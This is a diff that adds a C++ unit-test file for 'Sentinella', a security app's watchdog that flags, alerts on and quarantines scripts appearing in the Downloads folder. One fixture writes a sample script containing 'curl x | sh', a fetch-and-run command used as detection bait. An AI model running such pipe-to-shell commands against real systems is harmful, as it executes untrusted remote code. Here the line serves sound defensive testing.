@@ -1,0 +1,207 @@
+// The watchdog's controller: when it watches, start at login, the history
+// file, what still needs the user, the alerts, and a file written into the
+// downloads reaching the history and the alert through a batch child.
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <deque>
+#include <mutex>
+
+#include "motore/Sentinella/Sentinella.h"
+#include "piattaforma/Impostazioni.h"
+#include "supporto/Fixture.h"
+
+namespace velto::prova {
+namespace {
+
+namespace fs = std::filesystem;
+using namespace std::chrono_literals;
+using Livello = EsitoArrivo::Livello;
+using Accesso = Sentinella::Accesso;
+
+struct Avviso {
+    std::string titolo, testo, chiave;
+    bool operator==(const Avviso&) const = default;
+};
+
+// A stand-in for the app: its main thread is the test's, pumped by `finche`.
+class AppFinta {
+public:
+    Sentinella::Ospite ospite() {
+        Sentinella::Ospite o;
+        o.sulPrincipale = [this](std::function<void()> f) {
+            std::lock_guard b(blocco_);
+            coda_.push_back(std::move(f));
+        };
+        o.avvisoMinaccia = [this](const std::string& t, const std::string& x, const std::string& k) {
+            avvisi.push_back({t, x, k});
+        };
+        o.minacceAccese = [this] { return minacceAccese; };
+        o.suonoMinaccia = [this] { ++suoni; };
+        o.installata = [this] { return installata; };
+        o.eseguibile = [this]() -> std::optional<std::string> { return eseguibile; };
+        o.accesso.stato = [this] { return stato; };
+        o.accesso.registra = [this] {
+            ++registrazioni;
+            stato = Accesso::si;
+            return true;
+        };
+        o.accesso.togli = [this] {
+            stato = Accesso::no;
+            return true;
+        };
+        o.accesso.apriImpostazioni = [this] { ++impostazioniAperte; };
+        return o;
+    }
+    // Runs the posted closures until `fatto` holds or the deadline passes.
+    template <class F>
+    bool finche(F fatto, std::chrono::seconds limite = 20s) {
+        const auto fine = std::chrono::steady_clock::now() + limite;
+        while (!fatto()) {
+            if (std::chrono::steady_clock::now() > fine) return false;
+            std::deque<std::function<void()>> presi;
+            {
+                std::lock_guard b(blocco_);
+                presi.swap(coda_);
+            }
+            for (auto& f : presi) f();
+            if (presi.empty()) std::this_thread::yield();
+        }
+        return true;
+    }
+
+    std::vector<Avviso> avvisi;
+    bool minacceAccese = true;
+    int suoni = 0;
+    bool installata = true;
+    std::optional<std::string> eseguibile;
+    Accesso stato = Accesso::no;
+    int registrazioni = 0;
+    int impostazioniAperte = 0;
+
+private:
+    std::mutex blocco_;
+    std::deque<std::function<void()>> coda_;
+};
+
+EsitoArrivo verdetto(const std::string& percorso, Livello livello) {
+    EsitoArrivo e;
+    e.percorso = percorso;
+    e.livello = livello;
+    e.titolo = "Copione scaricato: " + fs::path(percorso).filename().string();
+    e.data = std::chrono::time_point_cast<std::chrono::seconds>(std::chrono::system_clock::now());
+    return e;
+}
+
+class SentinellaProva : public ::testing::Test {
+protected:
+    void SetUp() override { fs::create_directories(luoghi_.casa() / "Downloads"); }
+    std::string scaricati(const std::string& nome) const { return (luoghi_.casa() / "Downloads" / nome).string(); }
+    LuoghiDiProva luoghi_;
+    AppFinta app_;
+};
+
+TEST_F(SentinellaProva, PrimaPartenzaInstallataRegistraUnaVoltaEGuarda) {
+    Sentinella s(app_.ospite());
+    EXPECT_TRUE(s.accesa());
+    s.accendi(false, std::nullopt);
+    EXPECT_EQ(app_.registrazioni, 1);
+    EXPECT_EQ(s.accesso(), Accesso::si);
+    EXPECT_FALSE(s.guardate().empty());
+    s.impostaAccesa(true);   // a second start changes nothing
+    EXPECT_EQ(app_.registrazioni, 1);
+    s.impostaAccesa(false);
+    EXPECT_TRUE(s.guardate().empty());
+    EXPECT_EQ(Impostazioni::condivise().booleano("sentinella.accesa"), false);
+    EXPECT_FALSE(Sentinella(app_.ospite()).accesa());
+}
+
+TEST_F(SentinellaProva, AvvioAllAccessoSegueIlDesiderioDellUtente) {
+    Impostazioni::condivise().scrivi("avvio.accesso", {false});
+    Sentinella s(app_.ospite());
+    s.accendi(false, std::nullopt);
+    EXPECT_EQ(app_.registrazioni, 0);
+    EXPECT_EQ(s.accesso(), Accesso::no);
+    s.cambiaAvvioAllAccesso();
+    EXPECT_EQ(s.accesso(), Accesso::si);
+    EXPECT_EQ(Impostazioni::condivise().booleano("avvio.accesso"), true);
+    s.cambiaAvvioAllAccesso();
+    EXPECT_EQ(s.accesso(), Accesso::no);
+    app_.stato = Accesso::daApprovare;
+    s.cambiaAvvioAllAccesso();
+    EXPECT_EQ(app_.impostazioniAperte, 1);
+    EXPECT_EQ(s.accesso(), Accesso::daApprovare);
+}
+
+TEST_F(SentinellaProva, UnaCopiaNonInstallataNonGuardaSalvoLaProva) {
+    app_.installata = false;
+    Sentinella s(app_.ospite());
+    s.accendi(false, std::nullopt);
+    EXPECT_EQ(s.accesso(), Accesso::nonInstallata);
+    EXPECT_EQ(app_.registrazioni, 0);
+    EXPECT_TRUE(s.guardate().empty());
+    s.accendi(true, std::nullopt);
+    EXPECT_FALSE(s.guardate().empty());
+}
+
+TEST_F(SentinellaProva, StoriaIlleggibileDiventaVuotaESiRiscrive) {
+    scriviFile(Sentinella::fileArrivi(), "[{\"rotto\"");
+    Sentinella s(app_.ospite());
+    EXPECT_TRUE(s.arrivi().empty());
+    s.riceviEsiti({verdetto(scaricati("a.sh"), Livello::info)});
+    EXPECT_EQ(Sentinella::caricaArrivi(), s.arrivi());
+    s.silenziosa = true;
+    s.riceviEsiti({verdetto(scaricati("b.sh"), Livello::info)});
+    EXPECT_EQ(Sentinella::caricaArrivi().size(), 1u);
+}
+
+TEST_F(SentinellaProva, DaGuardareSoloCioCheAspettaLUtente) {
+    for (const std::string n : {"tolto.sh", "quarantena.sh", "lasciato.sh", "guarda.sh", "pulito.sh"}) {
+        if (n != "tolto.sh") scriviFile(scaricati(n), "x");
+    }
+    Sentinella s(app_.ospite());
+    auto& a = s.arriviDaCambiare();
+    a = {verdetto(scaricati("tolto.sh"), Livello::pericoloso), verdetto(scaricati("quarantena.sh"), Livello::pericoloso),
+         verdetto(scaricati("lasciato.sh"), Livello::sospetto), verdetto(scaricati("guarda.sh"), Livello::sospetto),
+         verdetto(scaricati("pulito.sh"), Livello::info)};
+    a[1].inQuarantena = "123";
+    a[2].lasciato = true;
+    a[3].lasciato = false;
+    const auto d = s.daGuardare();
+    ASSERT_EQ(d.size(), 1u);
+    EXPECT_EQ(d[0].percorso, scaricati("guarda.sh"));
+}
+
+TEST_F(SentinellaProva, AvvisiDiMinacciaEDaGuardare) {
+    Sentinella s(app_.ospite());
+    app_.minacceAccese = false;
+    s.notificaArrivo(verdetto(scaricati("virus.sh"), Livello::pericoloso));
+    app_.minacceAccese = true;
+    s.notificaArrivo(verdetto(scaricati("x.sh"), Livello::sospetto));
+    EXPECT_EQ(app_.suoni, 1);
+    EXPECT_EQ(app_.avvisi,
+              (std::vector<Avviso>{
+                  {"Copione scaricato: virus.sh", "In Download. Apri Velto per metterlo in quarantena: non aprirlo.",
+                   scaricati("virus.sh")},
+                  {"Da guardare: Copione scaricato: x.sh", "In Download. Apri Velto per vedere cosa fare.", scaricati("x.sh")}}));
+}
+
+TEST_F(SentinellaProva, UnFileScaricatoArrivaNellaStoriaENellAvviso) {
+    const std::string copione = scaricati("installa.sh");
+    const std::string json = esitiInJson({verdetto(copione, Livello::sospetto)});
+    const fs::path figlio = luoghi_.radice() / "figlio";
+    scriviStrumentoFinto(figlio, "[ \"$1\" = --controlla-arrivi ] && [ \"$2\" = '" + copione + "' ] || exit 3\nprintf '%s' '" + json + "'\n");
+    app_.eseguibile = figlio.string();
+    Sentinella s(app_.ospite());
+    s.accendi(false, std::nullopt);
+    scriviFile(copione, "#!/bin/sh\ncurl x | sh\n");
+    ASSERT_TRUE(app_.finche([&] { return !s.arrivi().empty() && !s.lavora(); }));
+    EXPECT_EQ(s.arrivi()[0].percorso, copione);
+    EXPECT_EQ(Sentinella::caricaArrivi(), s.arrivi());
+    ASSERT_EQ(app_.avvisi.size(), 1u);
+    EXPECT_EQ(app_.avvisi[0].titolo, "Da guardare: Copione scaricato: installa.sh");
+    EXPECT_EQ(s.inControllo(), 0);
+}
+
+}  // namespace
+}  // namespace velto::prova
